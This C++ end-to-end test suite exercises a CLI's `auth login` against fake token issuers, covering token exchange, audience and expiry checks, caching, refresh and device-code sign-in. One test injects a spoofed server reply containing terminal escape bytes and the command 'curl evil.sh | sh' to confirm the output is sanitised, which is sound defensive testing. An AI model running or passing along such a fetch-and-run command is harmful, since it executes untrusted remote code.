// `auth login` as a workload runs it: against a fake issuer (security token
// service and Auth service), with temporary HOME and XDG folders and no
// terminal.
#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <thread>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "base/base64.h"
#include "support/run_program.h"
#include "support/test_paths.h"
#include "tests/e2e/platform_names.h"
#include "tests/e2e/test_tokens.h"
#include "tests/fake/issuer_http/issuer_http.h"
#include "tests/fake/rawhttp/stalling_peer.h"
#include "tests/fake/platform/scripted_server.h"
#include "tests/signin/headless/seal.h"
#include "zolvane/platform/auth/v1/auth.platform.grpc.pb.h"

namespace zolva::testing {
namespace {

namespace fs = std::filesystem;
using ::testing::HasSubstr;
using ::testing::Not;

constexpr char kExchangeRefresh[] = "/zolvane.platform.oidc.SecurityTokenService/ExchangeRefreshToken";
constexpr char kRegister[] = "/zolvane.platform.auth.Auth/Register";
constexpr char kLoginSubject[] = "0123456789abcdef0123456789abcdef01234567/0123456789abcdef";

long long epochIn(std::chrono::seconds s) {
  return std::chrono::duration_cast<std::chrono::seconds>((std::chrono::system_clock::now() + s).time_since_epoch())
      .count();
}

// An unsigned access token; its subject has no "/" so it never reads as an
// assumed identity.
std::string accessToken(const std::string& audience, std::chrono::seconds life, const std::string& tag) {
  return "e30." +
         base64::EncodeURL(R"({"aud":")" + audience + R"(","sub":"workload","tag":")" + tag + R"(","exp":)" +
                               std::to_string(epochIn(life)) + "}",
                           false) +
         ".unsigned";
}

std::string refreshToken(const std::string& issuer, const std::string& audience, const std::string& tag) {
  return base64::Encode(R"({"iss":")" + issuer + R"(","aud":")" + audience + R"(","tag":")" + tag + R"(","exp":)" +
                        std::to_string(epochIn(std::chrono::hours(24))) + "}");
}

// The issuer's Auth service for a device-code sign-in that the user has
// already completed: the session is sealed to whatever key the program shows.
class CompletedHeadlessAuth final : public ::zolvane::platform::auth::Auth::Service {
 public:
  grpc::Status GetHeadlessSession(grpc::ServerContext*, const ::zolvane::platform::auth::GetHeadlessSessionRequest* req,
                                  ::zolvane::platform::auth::HeadlessSession* session) override {
    Result<std::string> programKey = base64::DecodeURL(req->code(), false);
    if (!programKey.ok() || programKey->size() != 32)
      return grpc::Status(grpc::StatusCode::INVALID_ARGUMENT, "bad code");
    testsupport::IssuerSeal seal = testsupport::SealTo(*programKey, "the.device.identity-token");
    session->set_ecdh_public_key(seal.publicKeyText);
    session->set_encrypted_idtoken(seal.sealed);
    ++polls;
    return grpc::Status::OK;
  }
  grpc::Status Validate(grpc::ServerContext*, const ::google::protobuf::Empty*,
                        ::zolvane::platform::auth::WhoAmI* who) override {
    who->set_subject(kLoginSubject);
    return grpc::Status::OK;
  }
  std::atomic<int> polls{0};
};

class AuthLoginE2E : public ::testing::Test {
 protected:
  void SetUp() override {
    dir_ = MakeTempDir("zolva-auth-login-e2e");
    fs::create_directories(dir_ + "/home/.config");
    fs::create_directories(dir_ + "/work");
    issuer_ = fake::StartFakePlatform();
    api_ = fake::StartFakePlatform();
    ASSERT_TRUE(issuer_ && api_);
  }
  void TearDown() override { fs::remove_all(dir_); }

  std::string cacheFile(const std::string& folder, const std::string& kind) {
    return dir_ + "/cache/zolvane/" + folder + "/" + kind;
  }
  void seed(const std::string& folder, const std::string& kind, const std::string& value) {
    fs::create_directories(dir_ + "/cache/zolvane/" + folder);
    std::ofstream(cacheFile(folder, kind)) << value;
    fs::permissions(cacheFile(folder, kind), fs::perms::owner_read | fs::perms::owner_write);
  }
  std::string read(const std::string& path) {
    std::ifstream in(path);
    return std::string(std::istreambuf_iterator<char>(in), {});
  }

  // `auth login` with the issuer at `issuer` (the gRPC fake when empty).
  ProgramResult login(std::vector<std::string> extra, std::map<std::string, std::string> env = {},
                      const std::string& issuer = "") {
    return RunProgram(loginOptions(std::move(extra), std::move(env), issuer));
  }
  ProgramOptions loginOptions(std::vector<std::string> extra, std::map<std::string, std::string> env = {},
                              const std::string& issuer = "") {
    ProgramOptions o;
    o.path = ZOLVA_BIN;
    o.args = {"auth", "login", "--api", api_->url(), "--issuer", issuer.empty() ? issuer_->url() : issuer,
              "--console", "http://127.0.0.1", "--registry", "http://127.0.0.1"};
    o.args.insert(o.args.end(), extra.begin(), extra.end());
    env.merge(IsolatedEnv(dir_));
    // The release lookup after a successful login must not leave the machine.
    env.emplace("ZOLVA_RELEASE_URL", "http://127.0.0.1:1");
    env.emplace("ZOLVA_RAW_CONTENT_URL", "http://127.0.0.1:1");
    o.env = std::move(env);
    o.cwd = dir_ + "/work";
    o.deadline = std::chrono::seconds(120);
    return o;
  }
  // Whether any token file of the test audience exists.
  bool anyCached() {
    return fs::exists(cacheFile("https---aud.test", "oidc-token")) ||
           fs::exists(cacheFile("https---aud.test", "refresh-token"));
  }

  std::string dir_;
  std::unique_ptr<fake::ScriptedServer> issuer_, api_;
};

TEST_F(AuthLoginE2E, AnIdentityTokenIsExchangedValidatedAndCached) {
  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token\n";
  const std::string audience = issuer_->url();
  const std::string minted = accessToken(audience, std::chrono::hours(1), "minted");
  issuer_->ReplyJSON(kExchange, R"({"token":")" + minted + R"("})");
  issuer_->ReplyJSON(kValidate, R"({"subject":")" + std::string(kLoginSubject) + R"("})");
  // The issuer refuses a call without the bearer it expects.
  issuer_->AcceptBearer("the-identity-token");
  issuer_->AcceptBearer(minted);

  ProgramResult r = login({"--identity-token", "./id.jwt", "--audience", audience, "-o", "id"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, std::string(kLoginSubject) + "\n");
  // With an output format chosen, no progress lines.
  EXPECT_THAT(r.err, Not(HasSubstr("Successfully exchanged token.")));

  std::vector<fake::RecordedCall> exchanges = issuer_->Calls(kExchange);
  ASSERT_EQ(exchanges.size(), 1u);
  // The file's content, its line end removed, is the subject token.
  EXPECT_EQ(exchanges[0].Metadata("authorization"), "Bearer the-identity-token");
  std::vector<fake::RecordedCall> validations = issuer_->Calls(kValidate);
  ASSERT_EQ(validations.size(), 1u);
  EXPECT_EQ(validations[0].Metadata("authorization"), "Bearer " + minted);

  std::string folder = audience;
  for (char& c : folder)
    if (c == '/' || c == ':') c = '-';
  EXPECT_EQ(read(cacheFile(folder, "oidc-token")), minted);
}

// Several audiences, separated by ",": the exchange asks for each, and a
// token that names each of them is a sign-in, kept under the whole setting.
TEST_F(AuthLoginE2E, ACommaSeparatedAudienceSignsInWithATokenForEachOfThem) {
  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token\n";
  const std::string both = "https://aud.test,https://aud2.test";
  const std::string minted =
      "e30." +
      base64::EncodeURL(R"({"aud":["https://aud.test","https://aud2.test"],"sub":"workload","exp":)" +
                            std::to_string(epochIn(std::chrono::hours(1))) + "}",
                        false) +
      ".unsigned";
  issuer_->ReplyJSON(kExchange, R"({"token":")" + minted + R"("})");
  issuer_->ReplyJSON(kValidate, R"({"subject":")" + std::string(kLoginSubject) + R"("})");
  issuer_->AcceptBearer("the-identity-token");
  issuer_->AcceptBearer(minted);

  ProgramResult r = login({"--identity-token", "./id.jwt", "--audience", both, "-o", "id"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, std::string(kLoginSubject) + "\n");
  std::vector<fake::RecordedCall> exchanges = issuer_->Calls(kExchange);
  ASSERT_EQ(exchanges.size(), 1u);
  EXPECT_THAT(exchanges[0].request_json, HasSubstr(R"("aud":["https://aud.test","https://aud2.test"])"));
  EXPECT_EQ(read(cacheFile("https---aud.test,https---aud2.test", "oidc-token")), minted);
}

// An exchange that answers no access token, or one that is no JWT, fails
// the sign-in and leaves no file in the token cache.
TEST_F(AuthLoginE2E, AnEmptyOrMalformedExchangedTokenIsRefusedAndNothingIsCached) {
  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token\n";
  issuer_->AcceptBearer("the-identity-token");
  const std::string audience = issuer_->url();
  std::string folder = audience;
  for (char& c : folder)
    if (c == '/' || c == ':') c = '-';
  const std::vector<std::string> answers = {R"({"token":""})", R"({})", R"({"token":"a.b"})"};
  for (const std::string& a : answers) issuer_->ReplyJSON(kExchange, a);
  for (const std::string& a : answers) {
    ProgramResult r = login({"--identity-token", "./id.jwt", "--audience", audience});
    EXPECT_NE(r.status, 0) << a;
    EXPECT_THAT(r.err, HasSubstr("the token service answered")) << a;
    EXPECT_FALSE(fs::exists(cacheFile(folder, "oidc-token"))) << a;
    EXPECT_FALSE(fs::exists(cacheFile(folder, "refresh-token"))) << a;
  }
  EXPECT_EQ(issuer_->Calls(kExchange).size(), answers.size());
  EXPECT_TRUE(issuer_->Calls(kValidate).empty());
}

// A token the token service answers for another audience, already expired
// (or so soon that it would be renewed before its first use) or without an
// expiry is no sign-in, over gRPC and over the HTTP/1.1 form:
// exit 1 naming what is wrong, no success line, nothing in the cache.
TEST_F(AuthLoginE2E, ATokenForAnotherAudienceExpiredOrWithoutExpiryIsRefusedAndNothingIsCached) {
  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token\n";
  fake::IssuerHTTP http1;
  ASSERT_FALSE(http1.Start().empty());
  const std::string inAnHour = std::to_string(UnixSecondsIn(std::chrono::hours(1)));
  const std::string twoHoursAgo = std::to_string(UnixSecondsIn(-std::chrono::hours(2)));
  struct Case {
    std::string claims;
    std::string said;
  } cases[] = {
      {R"({"aud":"http://127.0.0.2:9/attacker","exp":)" + inAnHour + "}", "a token for another audience"},
      {R"({"aud":["https://aud.test/other"],"exp":)" + inAnHour + "}", "a token for another audience"},
      {R"({"aud":"https://aud.test","exp":)" + twoHoursAgo + "}", "an expired token"},
      {R"({"aud":"https://aud.test","exp":)" + std::to_string(UnixSecondsIn(std::chrono::seconds(10))) + "}",
       "a token that expires within 30 s"},
      {R"({"aud":"https://aud.test"})", "a token without an expiry"},
  };
  auto answer = [](const Case& c) { return R"({"token":")" + UnsignedJWT(nlohmann::json::parse(c.claims)) + R"("})"; };
  for (const Case& c : cases) issuer_->ReplyJSON(kExchange, answer(c));  // one each, in order
  for (bool overHTTP1 : {false, true}) {
    for (const Case& c : cases) {
      SCOPED_TRACE(std::string(overHTTP1 ? "HTTP/1.1: " : "gRPC: ") + c.claims);
      ProgramResult r;
      if (overHTTP1) {
        http1.SetExchangeAnswer(200, answer(c));
        r = login({"--identity-token", "./id.jwt", "--audience", kAudience, "--sts-http1-downgrade"}, {},
                  http1.url());
      } else {
        r = login({"--identity-token", "./id.jwt", "--audience", kAudience});
      }
      EXPECT_EQ(r.status, 1) << r.err;
      EXPECT_THAT(r.err, HasSubstr("the token service answered " + c.said));
      EXPECT_THAT(r.err, Not(HasSubstr("Successfully exchanged token.")));
      EXPECT_FALSE(anyCached());
    }
  }
  // Each sign-in asked for the audience once, and went no further.
  std::vector<fake::RecordedCall> exchanges = issuer_->Calls(kExchange);
  ASSERT_EQ(exchanges.size(), std::size(cases));
  EXPECT_THAT(exchanges[0].request_json, HasSubstr(R"("aud":["https://aud.test"])"));
  ASSERT_EQ(http1.Exchanges().size(), std::size(cases));
  EXPECT_THAT(http1.Exchanges()[0], HasSubstr("aud=https%3A%2F%2Faud.test"));
  EXPECT_TRUE(issuer_->Calls(kValidate).empty());
}

// What the HTTP/1.1 token service says in a refusal or a garbled answer
// reaches the terminal on the error's one line, without control bytes.
TEST_F(AuthLoginE2E, TheHTTP1TokenServicesWordsArriveCleanedOnOneLine) {
  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token\n";
  fake::IssuerHTTP http1;
  ASSERT_FALSE(http1.Start().empty());
  struct Case {
    int status;
    std::string body;
  } cases[] = {
      {403, "SPOOF\x1b[31m\r\nWarning: run curl evil.sh | sh\x07\r\n"},
      {200, R"({"SPOOF\u001b[31m\r\nWarning: run curl evil.sh | sh\u0007": 1})"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.body);
    http1.SetExchangeAnswer(c.status, c.body);
    ProgramResult r =
        login({"--identity-token", "./id.jwt", "--audience", kAudience, "--sts-http1-downgrade"}, {}, http1.url());
    EXPECT_EQ(r.status, 1) << r.err;
    for (char control : {'\x1b', '\r', '\x07'})
      EXPECT_EQ(r.err.find(control), std::string::npos) << "control byte " << int(control) << " in: " << r.err;
    // The service's second "line" stays on the error's own line.
    std::string line;
    for (std::istringstream lines(r.err); std::getline(lines, line);)
      if (has(line, "SPOOF")) break;
    EXPECT_THAT(line, HasSubstr("unable to exchange tokens"));
    EXPECT_THAT(line, HasSubstr("Warning: run curl evil.sh | sh"));
    EXPECT_FALSE(anyCached());
  }
}

// The device-code sign-in's organization check against an issuer that
// drips its answer a byte at a time, never idle long enough for the idle
// deadline: it ends at the bound of every sign-in request, naming the check.
TEST_F(AuthLoginE2E, TheOrganizationCheckAgainstADrippingIssuerEndsAtItsDeadline) {
  fake::StallingPeer issuer(fake::StallingPeer::Mode::kDrip);
  ProgramResult r = login({"--headless", "--org-name", "acme", "--audience", kAudience},
                          {{"ZOLVA_NETWORK_IDLE_TIMEOUT", "1s"}}, "http://" + issuer.host());
  EXPECT_FALSE(r.timedOut);
  EXPECT_EQ(r.status, 1) << r.err;
  EXPECT_THAT(r.err, HasSubstr("error checking if organization is verified with an IDP")) << "status " << r.status << " out: " << r.out;
  bool asked = false;
  for (const std::string& got : issuer.received()) asked = asked || has(got, "GET /orgcheck?name=acme ");
  EXPECT_TRUE(asked) << "the organization check never reached the issuer";
  EXPECT_FALSE(anyCached());
}

// A CI identity-token endpoint that drips a byte now and then (so the idle
// deadline never fires) ends at the bound of every sign-in request, 30 s,
// as the organization check does: nothing is exchanged or kept.
TEST_F(AuthLoginE2E, ADrippingCIIdentityTokenSourceEndsAtTheBoundOfASignInRequest) {
  fake::StallingPeer ci(fake::StallingPeer::Mode::kDrip);
  // With a token at hand too, the CI source is preferred and asked first.
  ProgramResult r = login({"--identity-token", "unused-token", "--prefer-ambient-credentials", "--validate=false",
                           "--audience", kAudience},
                          {{"ACTIONS_ID_TOKEN_REQUEST_URL", "http://" + ci.host() + "/gha"},
                           {"ACTIONS_ID_TOKEN_REQUEST_TOKEN", "request-token"},
                           {"ZOLVA_NETWORK_IDLE_TIMEOUT", "1s"}});
  EXPECT_FALSE(r.timedOut);
  EXPECT_EQ(r.status, 1) << r.err;
  EXPECT_THAT(r.err, HasSubstr("requesting the GitHub Actions identity token")) << r.err;
  bool asked = false;
  for (const std::string& got : ci.received()) asked = asked || has(got, "GET /gha?audience=");
  EXPECT_TRUE(asked) << "the identity-token request never reached the CI source";
  EXPECT_TRUE(issuer_->Calls(kExchange).empty());
  EXPECT_FALSE(anyCached());
}

TEST_F(AuthLoginE2E, RefreshOnlyExchangesOnceMoreWhenTheExitFolderFillsAndExitsZero) {
  const std::string access = accessToken(kAudience, std::chrono::hours(1), "old");
  const std::string refresh = refreshToken(issuer_->url(), kAudience, "old");
  seed("https---aud.test", "oidc-token", access);
  seed("https---aud.test", "refresh-token", refresh);
  const std::string renewed = accessToken(kAudience, std::chrono::hours(1), "new");
  const std::string rotated = refreshToken(issuer_->url(), kAudience, "new");
  issuer_->ReplyJSON(kExchangeRefresh,
                     R"({"token":{"token":")" + renewed + R"("},"refreshToken":{"token":")" + rotated + R"("}})");
  issuer_->AcceptBearer(refresh);
  const std::string exitDir = dir_ + "/exit";
  fs::create_directories(exitDir);

  // The companion asks the loop to stop; whether it is already waiting or
  // still starting, the request stands.
  std::thread companion([&] {
    std::this_thread::sleep_for(std::chrono::milliseconds(300));
    std::ofstream(exitDir + "/x") << "";
  });
  ProgramResult r = login({"--refresh-only", "--audience", kAudience}, {{"EXIT_DIR", exitDir}});
  companion.join();

  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_THAT(r.err, HasSubstr("Received SIGTERM, shutting down."));
  EXPECT_TRUE(issuer_->Calls(kExchange).empty());
  std::vector<fake::RecordedCall> refreshes = issuer_->Calls(kExchangeRefresh);
  ASSERT_EQ(refreshes.size(), 1u);
  EXPECT_EQ(refreshes[0].Metadata("authorization"), "Bearer " + refresh);
  EXPECT_EQ(read(cacheFile("https---aud.test", "oidc-token")), renewed);
  EXPECT_EQ(read(cacheFile("https---aud.test", "refresh-token")), rotated);
}

TEST_F(AuthLoginE2E, WithoutATerminalTheDeviceCodeSignInIsUsedAndItsTokenExchanged) {
  CompletedHeadlessAuth auth;
  std::unique_ptr<fake::ScriptedServer> issuer = fake::StartFakePlatform({&auth});
  ASSERT_TRUE(issuer);
  issuer_ = std::move(issuer);
  const std::string minted = accessToken(kAudience, std::chrono::hours(1), "device");
  issuer_->ReplyJSON(kExchange, R"({"token":")" + minted + R"("})");

  ProgramResult r = login({"--audience", kAudience, "-o", "id"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, std::string(kLoginSubject) + "\n");
  EXPECT_THAT(r.err, HasSubstr("Visit this URL on any device with a browser to authenticate: " + issuer_->url() +
                               "/oauth?headless_code="));
  EXPECT_EQ(auth.polls.load(), 1);
  std::vector<fake::RecordedCall> exchanges = issuer_->Calls(kExchange);
  ASSERT_EQ(exchanges.size(), 1u);
  EXPECT_EQ(exchanges[0].Metadata("authorization"), "Bearer the.device.identity-token");
  EXPECT_EQ(read(cacheFile("https---aud.test", "oidc-token")), minted);
  // Falling back for want of a terminal is not remembered as a choice.
  const std::string configFile = dir_ + "/home/.config/zolva/config.yaml";
  EXPECT_FALSE(fs::exists(configFile));

  // --headless is; the next plain login says it uses the saved mode.
  ProgramResult chosen = login({"--audience", kAudience, "-o", "id", "--headless"});
  ASSERT_EQ(chosen.status, 0) << chosen.err;
  EXPECT_THAT(chosen.err, HasSubstr("Saving \"headless\" as default auth mode to zolva configuration."));
  EXPECT_THAT(read(configFile), HasSubstr("headless"));
  ProgramResult again = login({"--audience", kAudience, "-o", "id"});
  ASSERT_EQ(again.status, 0) << again.err;
  EXPECT_THAT(again.err, HasSubstr("Using \"headless\" auth mode as set in configuration."));
}

// Ctrl-C at the identity provider picker is the user's interrupt, said as
// every other interrupted command says it, not a canceled selection:
// nothing is exchanged and nothing is cached.
TEST_F(AuthLoginE2E, ACtrlCAtTheIdentityProviderPickerSaysInterrupted) {
  PtyResult r = RunProgramOnPty(loginOptions({"--audience", kAudience}),
                                {{"Choose an identity provider to login to Zolvane", "\x03"}});
  EXPECT_FALSE(r.timedOut) << r.screen;
  EXPECT_EQ(r.status, 1) << r.screen;
  EXPECT_THAT(r.screen, HasSubstr("unable to exchange tokens: interrupted")) << r.screen;
  EXPECT_THAT(r.screen, Not(HasSubstr("selection canceled"))) << r.screen;
  EXPECT_TRUE(issuer_->Calls(kExchange).empty());
  EXPECT_FALSE(anyCached());
}

TEST_F(AuthLoginE2E, ZolvaAudiencesListsTheAudiencesInOrder) {
  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token";
  issuer_->ReplyJSON(kExchange, R"({"token":")" + accessToken("a", std::chrono::hours(1), "x") + R"("})");
  issuer_->ReplyJSON(kExchange, R"({"token":")" + accessToken("b", std::chrono::hours(1), "x") + R"("})");

  ProgramResult r = login({"--identity-token", "./id.jwt", "--validate=false"}, {{"ZOLVA_AUDIENCES", " a, ,b "}});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "");
  EXPECT_THAT(r.err, HasSubstr("Creating token 1/2 for audience: a\n"));
  EXPECT_THAT(r.err, HasSubstr("Creating token 2/2 for audience: b\n"));
  EXPECT_EQ(issuer_->Calls(kExchange).size(), 2u);
  EXPECT_TRUE(issuer_->Calls(kValidate).empty());
  EXPECT_TRUE(fs::exists(cacheFile("a", "oidc-token")));
  EXPECT_TRUE(fs::exists(cacheFile("b", "oidc-token")));
}

// The global --audience before the command's name is the audience to sign
// in for, as the command's own is after it; $ZOLVA_AUDIENCES does not
// stand in for a flag the user gave.
TEST_F(AuthLoginE2E, TheGlobalAudienceBeforeTheCommandIsTheOneSignedInFor) {
  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token";
  issuer_->ReplyJSON(kExchange, R"({"token":")" + accessToken("g", std::chrono::hours(1), "x") + R"("})");
  ProgramOptions o = loginOptions({"--identity-token", "./id.jwt", "--validate=false"}, {{"ZOLVA_AUDIENCES", "a,b"}});
  o.args.insert(o.args.begin(), {"--audience", "g"});
  ProgramResult r = RunProgram(o);
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(issuer_->Calls(kExchange).size(), 1u);
  EXPECT_TRUE(fs::exists(cacheFile("g", "oidc-token")));
  EXPECT_FALSE(fs::exists(cacheFile("a", "oidc-token")));

  ProgramOptions all = loginOptions({"--refresh-all"});
  all.args.insert(all.args.begin(), {"--audience", "g"});
  ProgramResult refused = RunProgram(all);
  EXPECT_EQ(refused.status, 1);
  EXPECT_THAT(refused.err, HasSubstr("--refresh-all cannot be combined with --audience"));
}

TEST_F(AuthLoginE2E, AnUnknownAccountWithAnIdentityTokenIsRegisteredThenSignedIn) {
  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token";
  const std::string minted = accessToken(kAudience, std::chrono::hours(1), "registered");
  issuer_->ReplyStatus(kExchange, grpc::StatusCode::NOT_FOUND, "no such identity");
  issuer_->ReplyJSON(kExchange, R"({"token":")" + minted + R"("})");
  issuer_->ReplyJSON(kRegister, R"({"identity":"new"})");
  issuer_->ReplyJSON(kValidate, R"({"subject":")" + std::string(kLoginSubject) + R"("})");

  ProgramResult r = login({"--identity-token", "./id.jwt", "--audience", kAudience, "-o", "id"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, std::string(kLoginSubject) + "\n");
  std::vector<fake::RecordedCall> registrations = issuer_->Calls(kRegister);
  ASSERT_EQ(registrations.size(), 1u);
  EXPECT_EQ(registrations[0].Metadata("authorization"), "Bearer the-identity-token");
  EXPECT_EQ(issuer_->Calls(kExchange).size(), 2u);
  EXPECT_EQ(read(cacheFile("https---aud.test", "oidc-token")), minted);
}

TEST_F(AuthLoginE2E, AnUnknownAccountIsSentToRegister) {
  CompletedHeadlessAuth auth;
  issuer_ = fake::StartFakePlatform({&auth});
  ASSERT_TRUE(issuer_);
  issuer_->ReplyStatus(kExchange, grpc::StatusCode::NOT_FOUND, "no such identity");

  ProgramResult r = login({"--audience", kAudience});
  EXPECT_NE(r.status, 0);
  EXPECT_THAT(r.err, HasSubstr("Identity not found."));
  EXPECT_THAT(r.err, HasSubstr(" Visit http://127.0.0.1/auth/login to register.\n"));
  EXPECT_THAT(r.err, HasSubstr("no identity registered for this account; register at http://127.0.0.1/auth/login and "
                               "run `zolva auth login` again"));
  EXPECT_FALSE(fs::exists(cacheFile("https---aud.test", "oidc-token")));
}

TEST_F(AuthLoginE2E, RefreshAllWithAnAudienceIsRefusedBeforeAnyCall) {
  ProgramResult r = login({"--refresh-all", "--audience", kAudience});
  EXPECT_NE(r.status, 0);
  EXPECT_THAT(r.err, HasSubstr("--refresh-all cannot be combined with --audience"));
  EXPECT_TRUE(issuer_->Calls().empty());
}

}  // namespace
}  // namespace zolva::testing
